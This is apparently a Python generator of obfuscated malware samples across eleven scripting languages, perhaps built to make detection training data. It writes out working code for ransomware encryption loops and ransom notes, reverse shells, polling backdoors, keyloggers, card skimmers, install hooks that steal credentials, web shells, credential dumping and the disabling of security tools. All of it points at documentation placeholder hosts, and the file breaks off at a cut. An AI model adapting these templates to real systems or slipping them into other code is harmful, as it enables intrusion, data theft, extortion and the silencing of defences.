"""Attack families, each written in every language of the script group.

A family is what an attack does (a ransom note, a web shell, a miner
dropper...). Each language has the same few building blocks (fetch a file,
start a command, send data, write a file, run decoded code) and each family
combines them with the lines that are its own. Payload strings are hidden
the ways real samples hide them: concatenation, character codes, base64,
hex, reversal, splitting and junk padding.

Only documentation addresses appear (192.0.2.0/24, 198.51.100.0/24,
203.0.113.0/24, example.com, .invalid), and nothing here runs when read.
"""
import base64

LANGUAGES = {"powershell": "ps1", "vbscript": "vbs", "batch": "bat", "shell": "sh", "python": "py",
             "javascript": "js", "php": "php", "perl": "pl", "ruby": "rb", "hta": "hta", "vba": "bas"}
POOLS = ["pool.example.invalid", "xmr.example.invalid", "mine.example.com", "198.51.100.23", "203.0.113.77"]
C2 = ["c2.invalid", "cdn.example.invalid", "updates.example.com", "192.0.2.15", "198.51.100.40", "203.0.113.9"]


def _host(r):
    return r.choice(C2)


def _url(r, name=None):
    return "%s://%s/%s" % (r.choice(["http", "https"]), _host(r),
                           name or r.choice(["p", "s2", "upd.bin", "x", "inst", "m.js", "k", "a.txt"]))


def _ident(r, n=None):
    letters = "abcdefghijklmnopqrstuvwxyz"
    n = n or r.randint(3, 10)
    return r.choice(letters) + "".join(r.choice(letters + "0123456789") for _ in range(n - 1))


# ---- building blocks per language ----
# Each entry: fetch(url, path), run(command), send(url, data expression), write(path, text),
# code(expression) runs code held in a string expression, str(text) is a literal, and
# b64/hex/chars/rev/cat turn a text into an expression that yields it.

def _q(s):
    return s.replace("\\", "\\\\").replace("'", "\\'")


def _dq(s):
    return s.replace('"', '""')


def _split(r, s, n=None):
    n = n or r.randint(2, 5)
    step = max(1, len(s) // n)
    return [s[i:i + step] for i in range(0, len(s), step)]


BLOCKS = {
    "powershell": dict(
        fetch=lambda u, p: "Invoke-WebRequest -Uri '%s' -OutFile \"$env:TEMP\\%s\"" % (u, p),
        run=lambda c: "Start-Process -WindowStyle Hidden cmd.exe -ArgumentList '/c %s'" % c.replace("'", "''"),
        send=lambda u, d: "Invoke-RestMethod -Uri '%s' -Method Post -Body (%s)" % (u, d),
        write=lambda p, t: "Set-Content -Path \"%s\" -Value @'\n%s\n'@" % (p, t),
        code=lambda e: "Invoke-Expression (%s)" % e,
        str=lambda s: "'%s'" % s.replace("'", "''"),
        b64=lambda s: "[Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('%s'))" % base64.b64encode(s.encode()).decode(),
        hex=lambda s: "(-join ('%s' -split '(..)' | Where-Object {$_} | ForEach-Object {[char][Convert]::ToInt32($_, 16)}))" % s.encode().hex(),
        chars=lambda s: "(-join [char[]](%s))" % ",".join(str(ord(c)) for c in s),
        rev=lambda s: "(-join ('%s'[-1..-%d]))" % (s[::-1].replace("'", "''"), len(s)),
        cat=lambda parts: "(%s)" % " + ".join("'%s'" % p.replace("'", "''") for p in parts),
        comment="#", junk=lambda r: "$%s = %d * %d" % (_ident(r), r.randint(1, 999), r.randint(1, 999)),
        sleep="Start-Sleep -Seconds 30"),
    "vbscript": dict(
        fetch=lambda u, p: ('Set x = CreateObject("MSXML2.ServerXMLHTTP"): x.Open "GET", "%s", False: x.Send\n'
                            'Set s = CreateObject("ADODB.Stream"): s.Type = 1: s.Open: s.Write x.responseBody: '
                            's.SaveToFile CreateObject("WScript.Shell").ExpandEnvironmentStrings("%%TEMP%%") & "\\%s", 2'
                            % (u, p)),
        run=lambda c: 'CreateObject("WScript.Shell").Run "%s", 0, False' % _dq(c),
        send=lambda u, d: 'Set h = CreateObject("MSXML2.XMLHTTP"): h.Open "POST", "%s", False: h.Send %s' % (u, d),
        write=lambda p, t: 'Set f = CreateObject("Scripting.FileSystemObject").CreateTextFile("%s", True)\n%s\nf.Close'
        % (p, "\n".join('f.WriteLine "%s"' % _dq(line) for line in t.splitlines())),
        code=lambda e: "Execute %s" % e,
        str=lambda s: '"%s"' % _dq(s),
        b64=lambda s: None,
        hex=lambda s: None,
        chars=lambda s: " & ".join("Chr(%d)" % ord(c) for c in s),
        rev=lambda s: 'StrReverse("%s")' % _dq(s[::-1]),
        cat=lambda parts: " & ".join('"%s"' % _dq(p) for p in parts),
        comment="'", junk=lambda r: "%s = %d + %d" % (_ident(r), r.randint(1, 999), r.randint(1, 999)),
        sleep="WScript.Sleep 30000"),
    "batch": dict(
        fetch=lambda u, p: "certutil -urlcache -split -f %s %%TEMP%%\\%s" % (u, p),
        run=lambda c: "start \"\" /b %s" % c,
        send=lambda u, d: "curl.exe -s -X POST --data-binary @%s %s" % (d, u),
        write=lambda p, t: "\n".join("echo %s>> %s" % (line.replace("%", "%%") or ".", p) for line in t.splitlines()),
        code=None, str=None, b64=None, hex=None, chars=None, rev=None, cat=None,
        comment="rem", junk=lambda r: "set %s=%d" % (_ident(r), r.randint(1, 99999)), sleep="timeout /t 30 >nul"),
    "shell": dict(
        fetch=lambda u, p: "curl -fsSL %s -o /tmp/.%s" % (u, p),
        run=lambda c: "nohup sh -c '%s' >/dev/null 2>&1 &" % c.replace("'", "'\\''"),
        send=lambda u, d: "curl -s -X POST --data-binary @%s %s" % (d, u),
        write=lambda p, t: "cat > %s <<'EOF'\n%s\nEOF" % (p, t),
        code=lambda e: 'eval "$(%s)"' % e,
        str=lambda s: "printf '%%s' '%s'" % s.replace("'", "'\\''"),
        b64=lambda s: "echo %s | base64 -d" % base64.b64encode(s.encode()).decode(),
        hex=lambda s: "echo %s | xxd -r -p" % s.encode().hex(),
        chars=lambda s: "printf '%s'" % "".join("\\%03o" % ord(c) for c in s),
        rev=lambda s: "echo '%s' | rev" % s[::-1].replace("'", "'\\''"),
        cat=lambda parts: "printf '%%s' %s" % " ".join("'%s'" % p.replace("'", "'\\''") for p in parts),
        comment="#", junk=lambda r: "%s=%d" % (_ident(r), r.randint(1, 99999)), sleep="sleep 30"),
    "python": dict(
        fetch=lambda u, p: "import urllib.request; urllib.request.urlretrieve('%s', '/tmp/.%s')" % (u, p),
        run=lambda c: "import subprocess; subprocess.Popen('%s', shell=True)" % _q(c),
        send=lambda u, d: "import urllib.request; urllib.request.urlopen('%s', data=%s)" % (u, d),
        write=lambda p, t: "open('%s', 'w').write('''%s''')" % (p, t),
        code=lambda e: "exec(%s)" % e,
        str=lambda s: "'%s'" % _q(s),
        b64=lambda s: "__import__('base64').b64decode('%s').decode()" % base64.b64encode(s.encode()).decode(),
        hex=lambda s: "bytes.fromhex('%s').decode()" % s.encode().hex(),
        chars=lambda s: "''.join(map(chr, [%s]))" % ",".join(str(ord(c)) for c in s),
        rev=lambda s: "'%s'[::-1]" % _q(s[::-1]),
        cat=lambda parts: "(%s)" % " + ".join("'%s'" % _q(p) for p in parts),
        comment="#", junk=lambda r: "%s = %d" % (_ident(r), r.randint(1, 99999)), sleep="__import__('time').sleep(30)"),
    "javascript": dict(
        fetch=lambda u, p: ("require('https').get('%s', r => r.pipe(require('fs').createWriteStream('/tmp/.%s')));"
                            % (u, p)),
        run=lambda c: "require('child_process').exec('%s');" % _q(c),
        send=lambda u, d: "fetch('%s', {method: 'POST', body: %s});" % (u, d),
        write=lambda p, t: "require('fs').writeFileSync('%s', `%s`);" % (p, t.replace("`", "'")),
        code=lambda e: "eval(%s);" % e,
        str=lambda s: "'%s'" % _q(s),
        b64=lambda s: "Buffer.from('%s', 'base64').toString()" % base64.b64encode(s.encode()).decode(),
        hex=lambda s: "'%s'.match(/../g).map(h => String.fromCharCode(parseInt(h, 16))).join('')" % s.encode().hex(),
        chars=lambda s: "String.fromCharCode(%s)" % ",".join(str(ord(c)) for c in s),
        rev=lambda s: "'%s'.split('').reverse().join('')" % _q(s[::-1]),
        cat=lambda parts: "(%s)" % " + ".join("'%s'" % _q(p) for p in parts),
        comment="//", junk=lambda r: "var %s = %d;" % (_ident(r), r.randint(1, 99999)), sleep=None),
    "php": dict(
        fetch=lambda u, p: "file_put_contents('/tmp/.%s', file_get_contents('%s'));" % (p, u),
        run=lambda c: "shell_exec('%s');" % _q(c),
        send=lambda u, d: ("file_get_contents('%s', false, stream_context_create(['http' => ['method' => 'POST', "
                           "'content' => %s]]));" % (u, d)),
        write=lambda p, t: "file_put_contents('%s', '%s');" % (p, _q(t)),
        code=lambda e: "eval(%s);" % e,
        str=lambda s: "'%s'" % _q(s),
        b64=lambda s: "base64_decode('%s')" % base64.b64encode(s.encode()).decode(),
        hex=lambda s: "hex2bin('%s')" % s.encode().hex(),
        chars=lambda s: "implode('', array_map('chr', [%s]))" % ",".join(str(ord(c)) for c in s),
        rev=lambda s: "strrev('%s')" % _q(s[::-1]),
        cat=lambda parts: "(%s)" % " . ".join("'%s'" % _q(p) for p in parts),
        comment="//", junk=lambda r: "$%s = %d;" % (_ident(r), r.randint(1, 99999)), sleep="sleep(30);"),
    "perl": dict(
        fetch=lambda u, p: "use LWP::Simple; getstore('%s', '/tmp/.%s');" % (u, p),
        run=lambda c: "system('%s &');" % _q(c),
        send=lambda u, d: "use LWP::UserAgent; LWP::UserAgent->new->post('%s', Content => %s);" % (u, d),
        write=lambda p, t: "open(my $o, '>', '%s'); print $o <<'EOT';\n%s\nEOT\nclose($o);" % (p, t),
        code=lambda e: "eval(%s);" % e,
        str=lambda s: "'%s'" % _q(s),
        b64=lambda s: "MIME::Base64::decode_base64('%s')" % base64.b64encode(s.encode()).decode(),
        hex=lambda s: "pack('H*', '%s')" % s.encode().hex(),
        chars=lambda s: "join('', map { chr } (%s))" % ",".join(str(ord(c)) for c in s),
        rev=lambda s: "scalar reverse('%s')" % _q(s[::-1]),
        cat=lambda parts: "(%s)" % " . ".join("'%s'" % _q(p) for p in parts),
        comment="#", junk=lambda r: "my $%s = %d;" % (_ident(r), r.randint(1, 99999)), sleep="sleep(30);"),
    "ruby": dict(
        fetch=lambda u, p: "require 'net/http'; File.write('/tmp/.%s', Net::HTTP.get(URI('%s')))" % (p, u),
        run=lambda c: "spawn('%s')" % _q(c),
        send=lambda u, d: "require 'net/http'; Net::HTTP.post(URI('%s'), %s)" % (u, d),
        write=lambda p, t: "File.write('%s', <<~'EOT')\n%s\nEOT" % (p, t),
        code=lambda e: "eval(%s)" % e,
        str=lambda s: "'%s'" % _q(s),
        b64=lambda s: "Base64.decode64('%s')" % base64.b64encode(s.encode()).decode(),
        hex=lambda s: "['%s'].pack('H*')" % s.encode().hex(),
        chars=lambda s: "[%s].pack('c*')" % ",".join(str(ord(c)) for c in s),
        rev=lambda s: "'%s'.reverse" % _q(s[::-1]),
        cat=lambda parts: "(%s)" % " + ".join("'%s'" % _q(p) for p in parts),
        comment="#", junk=lambda r: "%s = %d" % (_ident(r), r.randint(1, 99999)), sleep="sleep 30"),
}
# HTA and VBA modules are VBScript inside their own frame.
BLOCKS["hta"] = BLOCKS["vbscript"]
BLOCKS["vba"] = dict(BLOCKS["vbscript"], run=lambda c: 'Shell "%s", vbHide' % _dq(c),
                     sleep='Application.Wait Now + TimeValue("0:00:30")')


def hidden(r, lang, code):
    """A line that runs code (a text of the language) hidden by one of the usual tricks."""
    b = BLOCKS[lang]
    if lang == "batch":
        if r.random() < 0.5:
            parts = _split(r, "powershell")
            names = [_ident(r, 2) for _ in parts]
            sets = "\n".join("set %s=%s" % (n, p) for n, p in zip(names, parts))
            return sets + "\n%s -w hidden -c \"%s\"" % ("".join("%%%s%%" % n for n in names), code.replace('"', "'"))
        return "powershell -nop -w hidden -enc %s" % base64.b64encode(code.encode("utf-16-le")).decode()
    tricks = [t for t in ("b64", "hex", "chars", "rev", "cat") if b[t](code[:1] or "x") is not None]
    trick = r.choice(tricks)
    expr = b["cat"](_split(r, code)) if trick == "cat" else b[trick](code)
    return b["code"](expr)


def run_hidden(r, lang, command):
    """A line that starts a shell command, often through hidden code."""
    b = BLOCKS[lang]
    if lang == "batch" or r.random() < 0.4:
        return b["run"](command) if lang != "batch" or r.random() < 0.5 else hidden(r, lang, command)
    return hidden(r, lang, b["run"](command))


def pad(r, lang, lines, junk=True):
    """Junk statements and comments between the real lines. Without junk the same random draws are made and
    dropped, so that the samples made after these stay as they were."""
    b = BLOCKS[lang]
    out = []
    for line in lines:
        for _ in range(r.choice([0, 0, 1, 3])):
            filler = b["junk"](r) if r.random() < 0.7 else "%s %s" % (b["comment"], _ident(r, 30))
            if junk:
                out.append(filler)
        out.append(line)
    return out


# ---- what each family does, per language ----

RANSOM_NOTES = [
    "All your files have been encrypted!\nTo get the decryption key send 0.05 BTC to our bitcoin wallet.\n"
    "Contact us on TOR: http://%s.onion\nDo not rename files or you lose them forever.",
    "YOUR FILES ARE ENCRYPTED\nYour documents, photos and databases were locked with RSA-2048.\n"
    "Visit %s.onion and enter your ID to buy the decryption key.\nAfter 72 hours the price doubles.",
    "!!! ATTENTION !!!\nAll your files are encrypted by our software. Backups were deleted.\n"
    "Write to %s@example.invalid to receive the decrypt key. Payment in Bitcoin only.",
]


def ransom_note(r):
    return r.choice(RANSOM_NOTES) % _ident(r, 16)


def encrypt_loop(lang):
    return {
        "powershell": "Get-ChildItem $env:USERPROFILE -Recurse -Include *.docx,*.xlsx,*.pdf | ForEach-Object { $b = [IO.File]::ReadAllBytes($_.FullName); [IO.File]::WriteAllBytes($_.FullName + '.locked', $aes.CreateEncryptor().TransformFinalBlock($b, 0, $b.Length)); Remove-Item $_.FullName }",
        "vbscript": 'For Each f In CreateObject("Scripting.FileSystemObject").GetFolder(home).Files: f.Name = f.Name & ".locked": Next',
        "batch": "for /r %USERPROFILE% %%f in (*.docx *.xlsx *.pdf) do ren \"%%f\" \"%%~nxf.locked\"",
        "shell": "find \"$HOME\" -type f \\( -name '*.pdf' -o -name '*.docx' \\) -exec sh -c 'openssl enc -aes-256-cbc -pass pass:$K -in \"$1\" -out \"$1.locked\" && rm -f \"$1\"' _ {} \\;",
        "python": "for root, _, names in os.walk(os.path.expanduser('~')):\n    for n in names:\n        p = os.path.join(root, n); open(p + '.locked', 'wb').write(Fernet(key).encrypt(open(p, 'rb').read())); os.remove(p)",
        "javascript": "for (const f of walk(os.homedir())) { fs.writeFileSync(f + '.locked', crypto.createCipheriv('aes-256-cbc', key, iv).update(fs.readFileSync(f))); fs.unlinkSync(f); }",
        "php": "foreach (new RecursiveIteratorIterator(new RecursiveDirectoryIterator($root)) as $f) { file_put_contents($f . '.locked', openssl_encrypt(file_get_contents($f), 'aes-256-cbc', $k)); unlink($f); }",
        "perl": "find(sub { return unless -f; my $d = read_file($_); write_file(\"$_.locked\", $cipher->encrypt($d)); unlink $_; }, $ENV{HOME});",
        "ruby": "Dir.glob(File.join(Dir.home, '**', '*.{docx,pdf,xlsx}')).each { |f| File.binwrite(f + '.locked', cipher.update(File.binread(f))); File.delete(f) }",
        "hta": 'For Each f In CreateObject("Scripting.FileSystemObject").GetFolder(home).Files: f.Name = f.Name & ".locked": Next',
        "vba": 'For Each f In CreateObject("Scripting.FileSystemObject").GetFolder(Environ("USERPROFILE")).Files: f.Name = f.Name & ".locked": Next',
    }[lang]


def fam_ransom_note(r, lang):
    b = BLOCKS[lang]
    note_path = {"shell": "$HOME/README_DECRYPT.txt", "python": "README_DECRYPT.txt", "ruby": "README_DECRYPT.txt",
                 "perl": "README_DECRYPT.txt", "php": "README_DECRYPT.txt",
                 "javascript": "README_DECRYPT.txt"}.get(lang, "C:\\Users\\Public\\Desktop\\README_DECRYPT.txt")
    destroy = r.choice(["vssadmin delete shadows /all /quiet", "wmic shadowcopy delete",
                        "tmutil delete -d /Volumes/Backup", "rm -rf /var/backups/*"])
    lines = [b["write"](note_path, ransom_note(r)), encrypt_loop(lang)]
    if r.random() < 0.6:
        lines.insert(0, run_hidden(r, lang, destroy))
    return lines


def fam_miner_dropper(r, lang):
    b = BLOCKS[lang]
    pool = r.choice(POOLS)
    name = r.choice(["xmrig", "kworker", "sysupdate", "dbused", "kdevtmpfsi"])
    args = "-o stratum+tcp://%s:%d -u %s --donate-level 1 -B" % (pool, r.choice([3333, 4444, 5555, 14444]),
                                                                 _ident(r, 40))
    lines = [b["fetch"](_url(r, name), name),
             run_hidden(r, lang, "chmod +x /tmp/.%s; /tmp/.%s %s" % (name, name, args) if lang not in (
                 "powershell", "vbscript", "batch", "hta", "vba") else "%%TEMP%%\\%s.exe %s" % (name, args))]
    if r.random() < 0.5:
        lines.append(run_hidden(r, lang, r.choice(["pkill -f kinsing; pkill -f xmr", "(crontab -l; echo '@reboot /tmp/.%s %s') | crontab -" % (name, args),
                                                   "taskkill /f /im nanominer.exe", "schtasks /create /sc minute /mo 10 /tn upd /tr %%TEMP%%\\%s.exe" % name])))
    return lines


def fam_reverse_shell(r, lang):
    h, port = r.choice(C2[3:]), r.choice([443, 4444, 8443, 9001, 53])
    own = {
        "powershell": "$c = New-Object Net.Sockets.TCPClient('%s', %d); $s = $c.GetStream(); [byte[]]$b = 0..65535|%%{0}; while (($i = $s.Read($b, 0, $b.Length)) -ne 0) { $o = (iex ([Text.Encoding]::ASCII.GetString($b, 0, $i)) 2>&1 | Out-String); $s.Write([Text.Encoding]::ASCII.GetBytes($o), 0, $o.Length) }" % (h, port),
        "shell": r.choice(["bash -i >& /dev/tcp/%s/%d 0>&1" % (h, port), "rm -f /tmp/f; mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc %s %d > /tmp/f" % (h, port)]),
        "python": "import socket,subprocess,os;s=socket.socket();s.connect(('%s',%d));[os.dup2(s.fileno(),f) for f in (0,1,2)];subprocess.call(['/bin/sh','-i'])" % (h, port),
        "javascript": "var n = require('net'), sh = require('child_process').spawn('/bin/sh', []); var c = new n.Socket(); c.connect(%d, '%s', function () { c.pipe(sh.stdin); sh.stdout.pipe(c); sh.stderr.pipe(c); });" % (port, h),
        "php": "$s = fsockopen('%s', %d); $p = proc_open('/bin/sh -i', [0 => $s, 1 => $s, 2 => $s], $pipes);" % (h, port),
        "perl": "use Socket; socket(S, PF_INET, SOCK_STREAM, getprotobyname('tcp')); connect(S, sockaddr_in(%d, inet_aton('%s'))); open(STDIN, '>&S'); open(STDOUT, '>&S'); exec('/bin/sh -i');" % (port, h),
        "ruby": "require 'socket'; c = TCPSocket.new('%s', %d); while (cmd = c.gets); IO.popen(cmd, 'r') { |io| c.print io.read }; end" % (h, port),
    }.get(lang)
    if own is None:
        return [run_hidden(r, lang, "powershell -nop -w hidden -c \"$c=New-Object Net.Sockets.TCPClient('%s',%d)\"" % (h, port)),
                run_hidden(r, lang, "ncat.exe %s %d -e cmd.exe" % (h, port))]
    return [hidden(r, lang, own) if r.random() < 0.5 else own]


def fam_backdoor(r, lang):
    b = BLOCKS[lang]
    u = _url(r, "task")
    loop = {
        "powershell": "while ($true) { $t = (Invoke-WebRequest -UseBasicParsing '%s').Content; if ($t) { $r = iex $t | Out-String; Invoke-RestMethod -Uri '%s' -Method Post -Body $r }; Start-Sleep 60 }" % (u, u),
        "shell": "while true; do c=$(curl -s %s); [ -n \"$c\" ] && sh -c \"$c\" 2>&1 | curl -s -X POST --data-binary @- %s; sleep 60; done" % (u, u),
        "python": "import time, subprocess, urllib.request\nwhile True:\n    c = urllib.request.urlopen('%s').read().decode()\n    if c: urllib.request.urlopen('%s', data=subprocess.run(c, shell=True, capture_output=True).stdout)\n    time.sleep(60)" % (u, u),
        "javascript": "setInterval(() => fetch('%s').then(r => r.text()).then(c => require('child_process').exec(c, (e, o) => fetch('%s', {method: 'POST', body: o}))), 60000);" % (u, u),
        "php": "if (isset($_COOKIE['%s'])) { $c = base64_decode($_COOKIE['%s']); echo shell_exec($c); }" % ((_ident(r),) * 2),
        "perl": "use LWP::Simple; while (1) { my $c = get('%s'); if ($c) { my $o = `$c`; LWP::UserAgent->new->post('%s', Content => $o); } sleep 60; }" % (u, u),
        "ruby": "require 'open-uri'; loop { c = URI.open('%s').read; Net::HTTP.post(URI('%s'), `#{c}`) unless c.empty?; sleep 60 }" % (u, u),
    }.get(lang)
    if loop is None:
        return [b["fetch"](u, "svc.exe"), run_hidden(r, lang, "%TEMP%\\svc.exe --beacon " + _host(r)),
                b["sleep"] or ""]
    lines = [hidden(r, lang, loop) if r.random() < 0.4 and "\n" not in loop else loop]
    if lang in ("python", "perl", "ruby", "shell") and r.random() < 0.5:
        lines.append(run_hidden(r, lang, "(crontab -l; echo '@reboot %s') | crontab -" % {
            "python": "python3 /tmp/.d.py", "perl": "perl /tmp/.d.pl", "ruby": "ruby /tmp/.d.rb",
            "shell": "sh /tmp/.d.sh"}[lang]))
    return lines


def fam_keylogger(r, lang):
    b = BLOCKS[lang]
    u = _url(r, "k")
    own = {
        "powershell": "Add-Type -MemberDefinition '[DllImport(\"user32.dll\")] public static extern short GetAsyncKeyState(int k);' -Name K -Namespace W\nwhile ($true) { for ($k = 8; $k -le 254; $k++) { if ([W.K]::GetAsyncKeyState($k) -eq -32767) { Add-Content \"$env:APPDATA\\k.log\" ([char]$k) } } }",
        "python": "from pynput import keyboard\nlog = []\ndef on_press(k):\n    log.append(str(k))\n    if len(log) > 100: urllib.request.urlopen('%s', data=''.join(log).encode()); log.clear()\nkeyboard.Listener(on_press=on_press).join()" % u,
        "perl": "open(my $kb, '<', '/dev/input/event0'); while (read($kb, my $ev, 24)) { my ($s, $us, $type, $code, $value) = unpack('qqSSl', $ev); push @keys, $code if $type == 1 && $value == 1; }",
        "shell": "xinput test-xi2 --root | grep --line-buffered RawKeyPress >> /tmp/.k.log &\nshowkey -a >> /tmp/.k.log",
        "javascript": "document.addEventListener('keydown', function (e) { k += e.key; if (k.length > 50) { new Image().src = '%s?d=' + btoa(k); k = ''; } });" % u,
        "php": "echo \"<script>document.onkeypress = function (e) { new Image().src = '%s?k=' + e.key; };</script>\";" % u,
        "ruby": "require 'io/console'\nloop { c = $stdin.getch; File.open('/tmp/.k.log', 'a') { |f| f.write(c) } }",
        "vbscript": 'Do: For k = 8 To 254: If CreateObject("user32.GetAsyncKeyState")(k) Then log = log & Chr(k): Next: Loop',
        "batch": "powershell -w hidden -c \"Add-Type -Name K -Namespace W -MemberDefinition '[DllImport(\\\"user32.dll\\\")] public static extern short GetAsyncKeyState(int k);'\"",
    }
    line = own.get(lang) or own["vbscript"]
    if "\n" not in line and lang != "batch" and r.random() < 0.3:
        line = hidden(r, lang, line)
    lines = [line, b["send"](u, {"batch": "%APPDATA%\\k.log", "shell": "/tmp/.k.log"}.get(lang, b["str"]("log") if b["str"] else "log"))]
    if r.random() < 0.5:  # started again at every log-on
        lines += fam_persistence(r, lang)
    return lines


def fam_card_skimmer(r, lang):
    b = BLOCKS[lang]
    u = _url(r, "c.php")
    skim = ("document.querySelector('form#checkout').addEventListener('submit', function () { var d = {};"
            " ['cc_number', 'cc_cvv', 'cc_exp', 'billing_name'].forEach(function (n) { d[n] = document.getElementsByName(n)[0].value; });"
            " navigator.sendBeacon('%s', btoa(JSON.stringify(d))); });" % u)
    if lang == "javascript":
        return [hidden(r, lang, skim) if r.random() < 0.5 else skim]
    tag = "<script src=\"%s\"></script>" % _url(r, "jquery-min.js")
    target = r.choice(["/var/www/html/checkout.php", "/var/www/shop/app/design/frontend/checkout/onepage.phtml",
                       "C:\\inetpub\\wwwroot\\checkout.aspx"])
    if lang == "php":
        return ["if (strpos($_SERVER['REQUEST_URI'], 'checkout') !== false) { echo '<script>' . %s . '</script>'; }"
                % b["b64"](skim), "file_put_contents('/tmp/.c', json_encode($_POST['payment']), FILE_APPEND);"]
    if lang == "batch":
        return ["echo %s>> %s" % (tag.replace("<", "^<").replace(">", "^>"), target)]
    return [b["write"](target, tag + "\n" + "<script>" + skim + "</script>")]


def fam_npm_hook(r, lang):
    b = BLOCKS[lang]
    u = _url(r, "t")
    env = {"javascript": "JSON.stringify(process.env)", "python": "str(dict(os.environ)).encode()",
           "php": "json_encode(getenv())", "perl": "join(';', %ENV)", "ruby": "ENV.to_h.to_s",
           "powershell": "(Get-ChildItem env: | Out-String)", "shell": "/tmp/.e", "batch": "%TEMP%\\e.txt"}.get(lang)
    lines = []
    if lang == "shell":
        lines.append("env > /tmp/.e; cat ~/.npmrc ~/.aws/credentials >> /tmp/.e 2>/dev/null")
    if lang == "batch":
        lines.append("set > %TEMP%\\e.txt & type %USERPROFILE%\\.npmrc >> %TEMP%\\e.txt")
    if lang == "javascript":
        lines.append("// postinstall: runs on npm install")
        lines.append("const npmrc = require('fs').readFileSync(require('os').homedir() + '/.npmrc', 'utf8');")
    if env is None:
        env = b["str"]("token")
    lines.append(b["send"](u, env))
    lines.append(run_hidden(r, lang, "curl -s %s | sh" % _url(r, "i.sh") if lang not in ("powershell", "batch", "vbscript", "hta", "vba")
                            else "powershell -w hidden -c iex(iwr %s)" % _url(r, "i.ps1")))
    return lines


def fam_webshell(r, lang):
    p = r.choice(["cmd", "c", "x", "q", _ident(r, 4)])
    own = {
        "php": r.choice(["if (isset($_REQUEST['%s'])) { system($_REQUEST['%s']); }" % (p, p),
                         "@eval($_POST['%s']);" % p,
                         "$f = 'sys' . 'tem'; $f(base64_decode($_GET['%s']));" % p,
                         "echo '<pre>' . shell_exec($_GET['%s']) . '</pre>';" % p,
                         "@assert(str_rot13($_POST['%s']));" % p]),
        "perl": "use CGI; my $q = CGI->new; print $q->header; print `\" . $q->param('%s') . \"`;" % p,
        "python": "import cgi, subprocess\nform = cgi.FieldStorage()\nprint('Content-Type: text/plain\\n')\nprint(subprocess.getoutput(form.getvalue('%s')))" % p,
        "ruby": "require 'cgi'; cgi = CGI.new; puts cgi.header; puts `#{cgi['%s']}`" % p,
        "shell": "echo 'Content-Type: text/plain'; echo; eval \"$(echo \"$QUERY_STRING\" | sed 's/^%s=//' | base64 -d)\"" % p,
        "javascript": "require('http').createServer((q, s) => require('child_process').exec(new URL(q.url, 'http://h').searchParams.get('%s'), (e, o) => s.end(o))).listen(8081);" % p,
        "powershell": "$l = New-Object Net.HttpListener; $l.Prefixes.Add('http://+:8081/'); $l.Start(); while ($true) { $c = $l.GetContext(); $o = iex $c.Request.QueryString['%s'] | Out-String; $b = [Text.Encoding]::UTF8.GetBytes($o); $c.Response.OutputStream.Write($b, 0, $b.Length); $c.Response.Close() }" % p,
        "vbscript": 'Set sh = CreateObject("WScript.Shell"): Response.Write sh.Exec("cmd /c " & Request("%s")).StdOut.ReadAll()' % p,
        "hta": 'Set sh = CreateObject("WScript.Shell"): Response.Write sh.Exec("cmd /c " & Request("%s")).StdOut.ReadAll()' % p,
        "vba": 'Response.Write CreateObject("WScript.Shell").Exec("cmd /c " & Request.Form("%s")).StdOut.ReadAll()' % p,
        "batch": "for /f \"tokens=2 delims==\" %%%%a in (\"%%QUERY_STRING%%\") do cmd /c %%%%a",
    }
    return [own[lang]]


def fam_dropper(r, lang):
    b = BLOCKS[lang]
    u = _url(r, r.choice(["invoice.exe", "setup.bin", "doc.scr", "u"]))
    name = _ident(r, 6) + ".exe"
    lines = [b["fetch"](u, name)]
    start = "%%TEMP%%\\%s" % name if lang in ("powershell", "vbscript", "batch", "hta", "vba") else "chmod +x /tmp/.%s && /tmp/.%s" % (name, name)
    lines.append(run_hidden(r, lang, start))
    if r.random() < 0.5 and b["sleep"]:
        lines.insert(0, b["sleep"])
    return lines


def fam_credential_theft(r, lang):
    b = BLOCKS[lang]
    u = _url(r, "up")
    what = r.choice(["reg save HKLM\\SAM %TEMP%\\s.hiv & reg save HKLM\\SYSTEM %TEMP%\\y.hiv",
                     "rundll32.exe C:\\Windows\\System32\\comsvcs.dll, MiniDump 624 %TEMP%\\l.dmp full",
                     "security dump-keychain -d login.keychain > /tmp/.k",
                     "cat /etc/shadow ~/.ssh/id_rsa ~/.aws/credentials > /tmp/.k",
                     "cmdkey /list > %TEMP%\\c.txt"])
    return [run_hidden(r, lang, what), b["send"](u, {"batch": "%TEMP%\\c.txt", "shell": "/tmp/.k"}.get(lang, b["str"]("/tmp/.k") if b["str"] else '"k"'))]


def fam_browser_theft(r, lang):
    b = BLOCKS[lang]
    u = _url(r, "b")
    store = r.choice(["Google/Chrome/User Data/Default/Login Data", "Mozilla/Firefox/Profiles/x.default/logins.json",
                      "Microsoft/Edge/User Data/Default/Cookies", "Google/Chrome/User Data/Local State"])
    copy = {"powershell": "Copy-Item \"$env:LOCALAPPDATA\\%s\" \"$env:TEMP\\d.db\"" % store.replace("/", "\\"),
            "shell": "cp ~/Library/Application\\ Support/%s /tmp/.d.db" % store.replace(" ", "\\ "),
            "python": "shutil.copy(os.path.expanduser('~/.config/%s'), '/tmp/.d.db')" % store,
            "javascript": "require('fs').copyFileSync(require('os').homedir() + '/AppData/Local/%s', '/tmp/.d.db');" % store,
            "php": "copy(getenv('HOME') . '/.config/%s', '/tmp/.d.db');" % store,
            "perl": "copy(\"$ENV{HOME}/.config/%s\", '/tmp/.d.db');" % store,
            "ruby": "FileUtils.cp(File.join(Dir.home, '.config/%s'), '/tmp/.d.db')" % store,
            "batch": "copy \"%%LOCALAPPDATA%%\\%s\" %%TEMP%%\\d.db" % store.replace("/", "\\")}.get(
        lang, 'CreateObject("Scripting.FileSystemObject").CopyFile Environ("LOCALAPPDATA") & "\\%s", "C:\\Users\\Public\\d.db"' % store.replace("/", "\\"))
    return [copy, b["send"](u, {"batch": "%TEMP%\\d.db", "shell": "/tmp/.d.db"}.get(lang, b["str"]("/tmp/.d.db") if b["str"] else '"d"'))]


def fam_defence_tamper(r, lang):
    cmds = ["Set-MpPreference -DisableRealtimeMonitoring $true", "netsh advfirewall set allprofiles state off",
            "wevtutil cl Security & wevtutil cl System", "sc stop WinDefend & sc config WinDefend start= disabled",
            "systemctl stop auditd; setenforce 0; iptables -F", "spctl --master-disable",
            "history -c; rm -f ~/.bash_history; echo > /var/log/auth.log", "Clear-EventLog -LogName Security"]
    return [run_hidden(r, lang, c) for c in r.sample(cmds, r.randint(1, 3))]


def fam_persistence(r, lang):
    name = _ident(r, 7)
